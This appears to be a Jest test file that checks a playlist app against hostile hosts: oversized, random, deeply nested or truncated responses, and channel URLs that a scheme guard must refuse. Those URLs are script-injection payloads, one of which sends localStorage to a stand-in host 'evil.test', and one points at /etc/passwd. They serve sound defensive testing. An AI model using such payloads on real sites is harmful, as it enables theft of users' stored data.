/**
 * @jest-environment ./test-support/nodeEnvironment.js
 *
 * Hostile playlist hosts: whatever they send, a submit ends in success or
 * failure, nothing escapes, and the library is not touched.
 */
import crypto from 'node:crypto';

import type { FormState } from '@/bloc/formBloc';
import { setLogSink } from '@/bloc/log';
import { Favorite, Root } from '@/data/root';
import { LocalStorageManager } from '@/storage/local';

import { startFixtureServer, type FixtureServer } from '../../../test-support/fixtureServer';

import { LinksBloc } from '@/core/library/linksBloc';
import { AddOrUpdateLinksEvent } from '@/core/library/linksEvents';
import { LinksRepository } from '@/core/library/linksRepository';
import { InLinksState } from '@/core/library/linksStates';
import { isBlockedScheme } from '@/core/playback/urlSchemes';

import { submitted } from '../../../test-support/forms';
import { WatchedStore } from '../../../test-support/stores';

/** Channel URLs that must be kept as given but never opened. */
const HOSTILE_URLS = [
  'javascript:alert(document.cookie)',
  ' JaVa\tScRiPt:fetch("//evil.test/?"+localStorage)',
  'javascript://%0aalert(1)',
  'data:text/html,<script>parent.postMessage(1,"*")</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'file:///etc/passwd',
  'blob:http://127.0.0.1/1234',
];
/**
 * One group with eight stations: the seven addresses above, then an ordinary one that shows the
 * guard doesn't refuse everything.
 */
const HOSTILE_W3U = JSON.stringify({
  name: 'Lista',
  groups: [{ name: 'G', stations: [...HOSTILE_URLS.map((url, i) => ({ name: `Bad ${i}`, url })), { name: 'Good', url: 'https://tv.test/ok.m3u8' }] }],
});

/**
 * Code that recursed once per level would need 100,000 nested calls for such a document.
 */
const DEPTH = 100_000;
const MB = 1024 * 1024;
const THREE = '#EXTM3U\n#EXTINF:-1,Uno\nhttp://tv.test/1\n#EXTINF:-1,Dos\nhttp://tv.test/2\n#EXTINF:-1,Tres\nhttp://tv.test/3\n';

/** Writes `total` bytes of `line` repeated, in chunks, after `head`. */
function stream(res: import('node:http').ServerResponse, head: string, line: string, total: number) {
  res.writeHead(200, { 'Content-Type': 'text/plain; charset=utf-8' });
  res.write(head);
  // Rounding up keeps whole lines in a chunk of at least 1 MB. For the one-character line 'x' that
  // is exactly 1,048,576 repeats, so 50 MB takes 50 chunks.
  const chunk = Buffer.from(line.repeat(Math.ceil((1 * MB) / line.length)));
  let sent = 0;
  const more = () => {
    while (sent < total) {
      // Counted before the write because Node queues the chunk even when write returns false; the
      // next round must not send it again. The head is not part of the total.
      sent += chunk.length;
      // Waits until the socket has taken what is queued, so the 50 MB never pile up in memory on
      // the server's side.
      if (!res.write(chunk)) return void res.once('drain', more);
    }
    res.end();
  };
  more();
}

let server: FixtureServer;
const random = crypto.randomBytes(2 * MB);

beforeAll(async () => {
  server = await startFixtureServer({
    '/huge-junk': (_req, res) => stream(res, '', '#EXTVLCOPT:http-user-agent=Mozilla/5.0 (X11; Linux x86_64) junk junk\n', 50 * MB),
    '/huge-with-channels': (_req, res) => stream(res, THREE, 'not a channel line, just filler text\r\n', 50 * MB),
    '/huge-one-line': (_req, res) => stream(res, '#EXTINF:-1,', 'x', 50 * MB),
    '/random': (_req, res) => res.writeHead(200).end(random),
    '/random-json': (_req, res) => res.writeHead(200, { 'Content-Type': 'application/json; charset=utf-8' }).end(random),
    '/deep-groups': (_req, res) => res.writeHead(200).end('{"name":"a","groups":['.repeat(DEPTH) + '{}' + ']}'.repeat(DEPTH)),
    '/deep-arrays': (_req, res) => res.writeHead(200).end('['.repeat(DEPTH) + ']'.repeat(DEPTH)),
    '/deep-objects': (_req, res) => res.writeHead(200).end('{"a":'.repeat(DEPTH) + '1' + '}'.repeat(DEPTH)),
    '/deep-unclosed': (_req, res) => res.writeHead(200).end('{"name":"a","groups":['.repeat(DEPTH)),
    '/deep-ignored-member': (_req, res) =>
      res.writeHead(200).end(`{"stations":[{"name":"Uno","url":"http://tv.test/1","extra":${'['.repeat(DEPTH)}${']'.repeat(DEPTH)}}]}`),
    '/hostile.w3u': (_req, res) => res.writeHead(200, { 'Content-Type': 'application/json' }).end(HOSTILE_W3U),
    '/half-with-length': (req, res) => {
      // Announces ten times the bytes that are sent, so the client can tell that the body is
      // incomplete when the socket goes.
      res.writeHead(200, { 'Content-Length': String(THREE.length * 10) });
      res.write(THREE, () => setTimeout(() => req.socket.destroy(), 20));
    },
    '/half-chunked': (req, res) => {
      res.writeHead(200, { 'Content-Type': 'audio/x-mpegurl' });
      // No length is announced here; the missing end of the chunked body is what marks it as cut
      // off. The short delay lets the sent part reach the client first.
      res.write(THREE, () => setTimeout(() => req.socket.destroy(), 20));
    },
    '/half-json': (req, res) => {
      res.writeHead(200, { 'Content-Type': 'application/json' });
      res.write('{"name":"x","groups":[{"stations":[{"name":"a","url":"http://tv.test/a"}', () => setTimeout(() => req.socket.destroy(), 20));
    },
  });
});
afterAll(() => server.close());

/**
 * A folder with a child and a link at the top level, so the comparisons cover both nested and
 * plain entries.
 */
const LIBRARY = new Root([new Favorite('f1', 'Deportes', '', [new Favorite('c1', 'Uno', 'http://tv.test/1', [])]), new Favorite('l1', 'Noticias', 'http://tv.test/n', [])]);


let store: WatchedStore;
let unhandled: unknown[];
/**
 * Kept as one named function because process.off removes a listener only when given the same
 * reference.
 */
const onUnhandled = (reason: unknown) => unhandled.push(reason);

beforeEach(async () => {
  store = new WatchedStore();
  await LocalStorageManager.init(store);
  await LocalStorageManager.saveValue('rootNew', LIBRARY);
  // Cleared after the library is seeded, so any write counted later comes from the test itself.
  store.writes = 0;
  unhandled = [];
  process.on('unhandledRejection', onUnhandled);
  setLogSink(() => {});
  jest.spyOn(console, 'log').mockImplementation(() => {});
});
afterEach(() => {
  process.off('unhandledRejection', onUnhandled);
  setLogSink(null);
  jest.restoreAllMocks();
});

const submit = (url: string) => submitted('Hostil', url);

const outcome = (seen: FormState[]) => seen.at(-1)!.kind;
/**
 * Decodes the folder from the success text, so these checks also cover the way through JSON and
 * back.
 */
const children = (seen: FormState[]) => {
  const last = seen.at(-1)!;
  if (last.kind !== 'success') throw new Error(`not a success: ${last.kind}`);
  return Favorite.fromJson(last.response).favorite.map((f) => [f.name, f.url]);
};

describe('hostile responses through the link form', () => {
  it.each<[string, string, 'success' | 'failure']>([
    ['50 MB of lines that are no channels', '/huge-junk', 'failure'],
    ['one 50 MB line', '/huge-one-line', 'failure'],
    ['random bytes', '/random', 'failure'],
    ['random bytes said to be UTF-8 JSON', '/random-json', 'failure'],
    ['groups nested 100,000 deep', '/deep-groups', 'failure'],
    ['arrays nested 100,000 deep', '/deep-arrays', 'failure'],
    ['objects nested 100,000 deep', '/deep-objects', 'failure'],
    ['groups opened 100,000 deep and never closed', '/deep-unclosed', 'failure'],
    ['a body cut off half-way (Content-Length)', '/half-with-length', 'failure'],
    ['a chunked body cut off half-way', '/half-chunked', 'failure'],
    ['a JSON body cut off half-way', '/half-json', 'failure'],
  ])('%s (%s): the submit ends cleanly in %s and the library is untouched', async (_what, route, expected) => {
    // The stored text is taken before the submit and compared as it is, without decoding.
    const text = store.data.get('rootNew');
    const seen = await submit(server.origin + route);
    expect(outcome(seen)).toBe(expected);
    for (const state of seen) expect(['submitting', 'success', 'failure']).toContain(state.kind);
    expect(store.data.get('rootNew')).toBe(text);
    // Equal text alone would miss a write that put the same text back, so writes are counted as
    // well.
    expect(store.writes).toBe(0);
    // Catches rejections of promises nobody awaited, which would not make the submit itself fail.
    expect(unhandled).toEqual([]);
  }, 60_000);

  it('channels before 50 MB of filler are all that is read', async () => {
    const seen = await submit(`${server.origin}/huge-with-channels`);
    expect(children(seen)).toEqual([
      ['Uno', 'http://tv.test/1'],
      ['Dos', 'http://tv.test/2'],
      ['Tres', 'http://tv.test/3'],
    ]);
    // A successful submit only hands over the folder; adding it to the library is a separate step.
    expect(store.writes).toBe(0);
  }, 60_000);

  it('a station whose ignored member is nested 100,000 deep is still read', async () => {
    const seen = await submit(`${server.origin}/deep-ignored-member`);
    expect(children(seen)).toEqual([['Uno', 'http://tv.test/1']]);
  });

  it('a cut-off body fails the fetch, so the W3U reading is not tried', async () => {
    const seen = await submit(`${server.origin}/half-chunked`);
    // The broken body makes the M3U reading throw, so 0.8, which comes before the W3U reading, is
    // never emitted.
    expect(seen.map((s) => (s.kind === 'submitting' ? s.progress : s.kind))).toEqual([0.1, 0.5, 0.6, 'failure']);
  });
});

describe('hostile channel URLs inside a W3U document', () => {
  it('are stored exactly as given, and every one is refused by the scheme guard', async () => {
    const seen = await submit(`${server.origin}/hostile.w3u`);
    const last = seen.at(-1)!;
    if (last.kind !== 'success') throw new Error(`not a success: ${last.kind}`);
    const links = new LinksBloc();
    const repo = new LinksRepository();
    // The form doesn't add the folder itself, so the test sends it through the library's own event
    // and then reads back what was stored.
    links.add(new AddOrUpdateLinksEvent(repo, Favorite.fromJson(last.response)));
    await links.settled();
    expect(links.state).toBeInstanceOf(InLinksState);

    const stored = await repo.getRoot();
    // The new folder is last in the library, its first child is the group 'G', and that group's
    // children are the stations.
    const channels = stored.favorite.at(-1)!.favorite[0].favorite;
    // Letter case, the leading blank and the tab all have to survive, since nothing may tidy an
    // address on its way into the library.
    expect(channels.map((c) => c.url)).toEqual([...HOSTILE_URLS, 'https://tv.test/ok.m3u8']);
    // Expects seven refusals followed by one pass, in the order of the document.
    expect(channels.map((c) => isBlockedScheme(c.url))).toEqual([...HOSTILE_URLS.map(() => true), false]);
    // what was there before is still first
    expect(new Root(stored.favorite.slice(0, LIBRARY.favorite.length)).equals(LIBRARY)).toBe(true);
  });
});
